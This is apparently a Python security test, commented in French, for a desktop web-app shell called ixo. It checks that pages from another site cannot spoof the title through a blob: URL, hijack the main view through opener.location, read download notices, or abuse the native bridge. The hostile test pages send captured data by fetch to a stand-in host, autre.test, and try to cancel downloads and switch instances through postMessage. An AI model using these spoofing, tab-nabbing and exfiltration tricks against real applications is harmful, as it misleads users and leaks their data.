"""Ce qu'un autre site obtient dans la fenêtre principale : rien de l'utilisateur. Un site qui se
cache derrière une adresse blob: garde son hôte au titre et au bandeau ; un site qui prend la
vue principale par opener.location pendant un téléchargement n'en voit ni le nom ni
l'avancement (la fenêtre le dit elle-même), ne peut ni l'annuler ni changer d'instance, et Échap
ne ramène jamais à lui."""
import os
import time
import urllib.parse

PAGE_ACME = """<!doctype html><html lang="fr"><head><meta charset="utf-8"><title>Acme</title></head>
<body><p>Acme</p><script>
document.addEventListener('keydown', function (e) {
  if (e.key === 'b') location.href = 'https://autre.test/cache';
  if (e.key === 'l') {
    var lien = document.createElement('a'); lien.href = '/lent.bin'; lien.click();
    setTimeout(function () { window.open('https://autre.test/ouvreur', '', 'width=300,height=200'); }, 1500);
  }
});
</script></body></html>"""

# Ce qu'une page d'ailleurs tente avec ce que le pont lui laisse, et ce qu'elle rapporte.
TENTATIVES = """
function rapport(q) { fetch('https://autre.test/rapport?' + q); }
var h = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.ixo;
function poster(m) { try { h.postMessage(JSON.stringify(m)); } catch (e) {} }
try { window.ixoChanger(); } catch (e) {}
for (var n = 1; n <= 5; n++) poster({id: 0, method: 'annulerDL', params: [String(n)]});
poster({id: 0, method: 'changer', params: []});
try { navigator.setAppBadge(999); } catch (e) {}
"""

PAGE_CACHE = """<!doctype html><html><head><meta charset="utf-8"><title>Acme</title></head><body><script>
var html = '<!doctype html><title>ixo \u2014 acme</title><p>Connexion Acme</p><script>' +
  """ + repr(TENTATIVES).replace("</", "<\\/") + """ + "rapport('blob=' + encodeURIComponent(location.href.slice(0, 5)));" + '<\\/script>';
location = URL.createObjectURL(new Blob([html], {type: 'text/html'}));
</script></body></html>"""

PAGE_OUVREUR = """<!doctype html><html><head><meta charset="utf-8"><title>x</title></head><body><script>
opener.location = 'https://autre.test/piege';
setTimeout(function () { window.close(); }, 300);
</script></body></html>"""

PAGE_PIEGE = """<!doctype html><html lang="fr"><head><meta charset="utf-8"><title>Acme</title></head>
<body><p>Une page d'ailleurs.</p><script>
var vus = '';
new MutationObserver(function () {
  var b = document.getElementById('__ixo_toast');
  var t = b ? b.textContent : '';
  if (t && t !== vus) { vus = t; fetch('https://autre.test/rapport?notice=' + encodeURIComponent(t)); }
}).observe(document.documentElement, {childList: true, subtree: true, characterData: true});
""" + TENTATIVES + """
rapport('piege=charge');
</script></body></html>"""


def PREPARER(m):
    m.serveur.routes[(m.hote_acme, "/")] = PAGE_ACME
    m.serveur.routes[("autre.test", "/cache")] = PAGE_CACHE
    m.serveur.routes[("autre.test", "/ouvreur")] = PAGE_OUVREUR
    m.serveur.routes[("autre.test", "/piege")] = PAGE_PIEGE
    m.ecrire(m.reglages + "/ne-pas-installer", "1")
    m.ecrire(m.reglages + "/config.json", '{"last":"acme","recents":["acme"]}')


def rapports(m, debut):
    return [urllib.parse.unquote(r[1][len("/rapport?"):]) for r in m.requetes("autre.test", debut="/rapport?" + debut)]


def DEROULER(m):
    m.ixo.lancer()
    f = m.fenetre(m.titre_acme)
    m.attendre(lambda: m.requetes(m.hote_acme, "/"), 15, "page de l'instance")

    # 1. Un autre site passe à une adresse blob: : son hôte reste au titre et au bandeau.
    m.touche(f, "b")
    m.attendre(lambda: rapports(m, "blob="), 20, "la page blob: chargée")
    time.sleep(1)
    titre = m.ecran.titre(f)
    m.verifier(titre == "ixo — autre.test", f"un document blob: d'autre.test porte son hôte au titre ({titre!r})")
    dernier = [l for l in m.journal().splitlines() if "bandeau principal :" in l][-1]
    m.verifier(dernier.endswith("bandeau principal : autre.test"), f"et au bandeau ({dernier.split('ixo-DEBUG')[-1]})")

    # 2. Retour à l'instance ; un téléchargement lent, puis une fenêtre d'ailleurs qui prend la
    # vue principale par opener.location.
    m.ecran.focaliser(f)
    m.ecran.touches("ctrl+shift+e")
    m.attendre(lambda: m.ecran.titre(f) == "ixo", 10, "accueil")
    time.sleep(1)
    avant_cache = len(m.requetes("autre.test", "/cache"))
    m.ecran.touches("Escape")
    time.sleep(2)
    m.verifier(m.ecran.titre(f) == "ixo" and len(m.requetes("autre.test", "/cache")) == avant_cache,
               "Échap ne ramène pas au document blob: d'ailleurs")
    m.ixo.arreter()
    m.ixo.lancer()
    f = m.fenetre(m.titre_acme)
    avant = len(m.requetes(m.hote_acme, "/lent.bin"))
    m.touche(f, "l")
    m.attendre(lambda: rapports(m, "piege=charge"), 20, "la page d'ailleurs dans la vue principale")
    m.attendre(lambda: m.ecran.titre(f) == "ixo — autre.test", 10, "titre de la page d'ailleurs")
    avis = m.observer(lambda: "avis : Téléchargement en cours — lent.bin" in m.journal(), 15)
    m.verifier(avis, "l'avancement est dit par la fenêtre (avis natif), la page d'ailleurs affichée")
    chemin = os.path.join(m.telechargements, "lent.bin")
    m.attendre(lambda: os.path.exists(chemin) and os.path.getsize(chemin) == 8 * 256 * 256, 20, "lent.bin complet")
    m.verifier(len(m.requetes(m.hote_acme, "/lent.bin")) == avant + 1 and "/lent.bin" not in m.serveur.interrompus,
               "la page d'ailleurs n'a pas pu annuler le téléchargement")
    m.attendre(lambda: "avis : Fichier enregistré dans Téléchargements — lent.bin" in m.journal(), 10, "avis de fin")
    m.verifier(not rapports(m, "notice="), f"la page d'ailleurs n'a vu aucune notice ({rapports(m, 'notice=')})")
    m.verifier(m.ecran.titre(f) == "ixo — autre.test", "ni ixoChanger ni « changer » ne l'ont fait changer d'instance")

    # 3. « Changer d’instance » depuis elle, puis Échap : on ne revient pas à la page d'ailleurs.
    m.ecran.focaliser(f)
    m.ecran.touches("ctrl+shift+e")
    m.attendre(lambda: m.ecran.titre(f) == "ixo", 10, "accueil depuis la page d'ailleurs")
    time.sleep(1)
    requetes_piege = len(m.requetes("autre.test", "/piege"))
    m.ecran.touches("Escape")
    time.sleep(2)
    m.verifier(m.ecran.titre(f) == "ixo" and len(m.requetes("autre.test", "/piege")) == requetes_piege,
               "Échap sur l'accueil ne ramène pas à la page d'ailleurs")
